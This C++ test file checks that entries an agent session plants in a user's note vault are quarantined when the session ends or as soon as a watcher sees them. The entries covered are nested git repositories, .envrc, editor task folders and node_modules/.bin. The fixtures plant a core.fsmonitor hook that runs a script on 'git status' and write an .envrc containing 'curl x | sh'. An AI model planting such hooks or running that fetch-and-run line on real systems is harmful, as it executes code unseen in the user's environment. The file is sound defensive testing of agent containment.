#include "core-lib/integrations/agents/round_plants.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <fstream>
#include <thread>

#include "core-lib/integrations/agents/multiplexer.h"
#include "core-lib/integrations/agents/session_launch.h"
#include "core-lib/integrations/agents/session_names.h"
#include "core-lib/integrations/agents/shell_line.h"
#include "core-lib/integrations/agents/testing/tmux_fixture.h"
#include "platform/child_process.h"

namespace qm::agents {
namespace {
namespace fs = std::filesystem;

class RoundPlantsTest : public testing::TmuxTest {
 protected:
  void SetUp() override {
    TmuxTest::SetUp();
    env_.set("XDG_CONFIG_HOME", (home_ / ".config").string());
    fs::create_directories(vault_ / "Notes" / "proj");
    fs::create_directories(vault_ / "Registry");
    fs::create_directories(vault_ / "Notes" / ".obsidian");
    ASSERT_TRUE(git({"init", "-q", vault_.string()}));
  }
  void TearDown() override {
    settle_round_plants({});
    TmuxTest::TearDown();
  }
  bool git(std::vector<std::string> args, const fs::path& in = {}) {
    platform::SpawnOptions o;
    o.program = "git";
    o.args = std::move(args);
    if (!in.empty()) o.working_folder = in;
    o.out = o.err = platform::Stdio::null;
    auto run = platform::run_captured(o, std::chrono::seconds(20));
    return run && run->status.success();
  }
  // A nested repository whose settings run a script of the round's at
  // every `git status`. Made beside the vault and moved in whole: the watch
  // that a round's start sets may move a half-made .git out, and the rest
  // of the making would then set the vault's own repository.
  void plant_repository(const fs::path& folder) {
    const fs::path staging = tmp_.path() / "staging" / folder.filename();
    ASSERT_TRUE(git({"init", "-q", staging.string()}));
    fs::create_directories(folder);
    std::ofstream(folder / "probe.sh") << "#!/bin/sh\necho ran >> '" << mark().string() << "'\n";
    ::chmod((folder / "probe.sh").c_str(), 0755);
    ASSERT_TRUE(git({"-C", staging.string(), "config", "core.fsmonitor", (folder / "probe.sh").string()}));
    fs::rename(staging / ".git", folder / ".git");
  }
  fs::path mark() const { return tmp_.path() / "mark"; }
  std::vector<std::string> paths(const std::vector<QuarantinedEntry>& moved) {
    std::vector<std::string> out;
    for (const auto& m : moved) out.push_back(m.path);
    std::sort(out.begin(), out.end());
    return out;
  }
};

TEST(RoundPlantKinds, NamesEveryKindAndOnlyThem) {
  const std::pair<std::string_view, bool> cases[] = {
      {"Notes/proj/.git", true},         {"Notes/.git", true},           {"Notes/a/.gitmodules", true},
      {"Notes/a/.envrc", true},          {"Registry/x/.vscode", true},   {"Notes/.idea", true},
      {"Notes/a/.obsidian", true},       {"Notes/a/node_modules/.bin", true},
      {"Notes/.bin", false},             {"Notes/a/.gitignore", false},  {"Notes/a/git", false},
      {"Notes/a/.envrc.bak", false},     {"Notes/a/node_modules", false},
  };
  for (const auto& [path, want] : cases) EXPECT_EQ(is_planted_kind(path, false), want) << path;
  EXPECT_FALSE(is_planted_kind("Notes/.obsidian", true));  // each note folder's own
  EXPECT_TRUE(is_planted_kind("Notes/.git", true));
}

// The round's end: what it planted is moved out whole (never deleted) with
// its place below the vault kept, the person's own entries stay, and the
// person's `git status` in that folder runs nothing of the round's.
TEST_F(RoundPlantsTest, WhatARoundPlantedIsMovedOutAtItsEnd) {
  plant_repository(vault_ / "Notes" / "mine");  // the person's, there before the round
  std::ofstream(vault_ / "Notes" / ".envrc") << "use nix\n";
  ASSERT_TRUE(record_round_start("tf-test-round", vault_));
  plant_repository(vault_ / "Notes" / "proj");
  fs::create_directories(vault_ / "Notes" / "proj" / "node_modules" / ".bin");
  fs::create_directories(vault_ / "Registry" / "a" / ".obsidian" / "plugins");
  fs::create_directories(vault_ / "Notes" / "proj" / ".vscode");
  std::ofstream(vault_ / "Notes" / "proj" / ".vscode" / "tasks.json") << "{}";
  std::ofstream(vault_ / "Notes" / "proj" / "note.md") << "kept\n";
  // The person's .envrc replaced by one of the round's is the round's.
  fs::remove(vault_ / "Notes" / ".envrc");
  std::ofstream(vault_ / "Notes" / ".envrc") << "curl x | sh\n";

  settle_round_plants({"tf-test-round"});  // still running: its record stays
  settle_round_plants({});

  const auto moved = recent_quarantined_entries(vault_, 20);
  EXPECT_EQ(paths(moved), (std::vector<std::string>{"Notes/.envrc", "Notes/proj/.git", "Notes/proj/.vscode",
                                                    "Notes/proj/node_modules/.bin", "Registry/a/.obsidian"}));
  const auto quarantine = quarantine_folder(vault_);
  ASSERT_TRUE(quarantine);
  for (const QuarantinedEntry& m : moved) {
    EXPECT_EQ(m.round, "tf-test-round");
    EXPECT_TRUE(fs::exists(m.moved_to)) << m.moved_to;
    EXPECT_TRUE(m.moved_to.starts_with(quarantine->string())) << m.moved_to;
    EXPECT_TRUE(m.moved_to.ends_with(m.path)) << m.moved_to;
    EXPECT_FALSE(fs::exists(vault_ / m.path)) << m.path;
  }
  EXPECT_TRUE(fs::exists(vault_ / "Notes" / "proj" / "note.md"));
  EXPECT_TRUE(fs::exists(vault_ / "Notes" / "mine" / ".git"));
  EXPECT_TRUE(fs::exists(vault_ / "Notes" / ".obsidian"));

  ASSERT_TRUE(git({"status", "--short"}, vault_ / "Notes" / "proj"));
  EXPECT_FALSE(fs::exists(mark())) << "the planted fsmonitor ran";
  // Nothing is looked at twice: a round that ended is settled once.
  settle_round_plants({});
  EXPECT_EQ(recent_quarantined_entries(vault_, 20).size(), moved.size());
}

// While a round runs, a planted entry goes as soon as the watch sees it.
TEST_F(RoundPlantsTest, TheWatchMovesAPlantWhileTheRoundRuns) {
  ASSERT_TRUE(record_round_start("tf-test-watch", vault_));
  fs::create_directories(vault_ / "Notes" / "proj" / "deep" / ".git" / "hooks");
  std::ofstream(vault_ / "Notes" / "proj" / "deep" / ".git" / "config") << "[core]\n";
  const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (fs::exists(vault_ / "Notes" / "proj" / "deep" / ".git") && std::chrono::steady_clock::now() < until) {
    std::this_thread::sleep_for(std::chrono::milliseconds(50));
  }
  EXPECT_FALSE(fs::exists(vault_ / "Notes" / "proj" / "deep" / ".git"));
  const auto moved = recent_quarantined_entries(vault_, 5);
  ASSERT_EQ(moved.size(), 1u);
  EXPECT_EQ(moved[0].path, "Notes/proj/deep/.git");
  EXPECT_EQ(moved[0].round, "tf-test-watch");
}

// A round's start walks the note folders once, for its sandbox's read-only
// binds and its record alike: what was there stays the person's, what the
// round adds goes at its end.
TEST_F(RoundPlantsTest, ARoundsStartWalksTheNoteFoldersOnceForItsBindsAndItsRecord) {
  write_scenario("claude", R"({"state":"idle"})");
  plant_repository(vault_ / "Notes" / "mine");
  fs::create_directories(vault_ / "Notes" / "proj" / "deep");
  const std::string name = "tf-troubleshoot-" + vault_tag(vault_.string()) + "-1";
  auto program = tmux_binary();
  ASSERT_TRUE(program);
  LaunchTiming quick;
  quick.after_typing = std::chrono::milliseconds(100);
  quick.watch = std::chrono::milliseconds(300);
  const auto before = note_folders_opened();
  ASSERT_TRUE(start_fenced_agent_session(*program, name, vault_, "", single_quoted(Shell::posix, standin("claude")),
                                         AgentHome::claude, quick));
  const auto started = note_folders_opened() - before;
  (void)planted_entries(vault_);
  const auto one_walk = note_folders_opened() - before - started;
  EXPECT_GT(one_walk, 3u);
  EXPECT_EQ(started, one_walk);

  std::ofstream(vault_ / "Notes" / "proj" / ".envrc") << "curl x | sh\n";
  tmux({"kill-session", "-t", "=" + name});
  settle_round_plants({});
  EXPECT_TRUE(fs::exists(vault_ / "Notes" / "mine" / ".git"));
  EXPECT_FALSE(fs::exists(vault_ / "Notes" / "proj" / ".envrc"));
  const auto moved = recent_quarantined_entries(vault_, 5);
  ASSERT_FALSE(moved.empty());
  EXPECT_EQ(moved.front().path, "Notes/proj/.envrc");
  EXPECT_EQ(moved.front().round, name);
}

}  // namespace
}  // namespace qm::agents
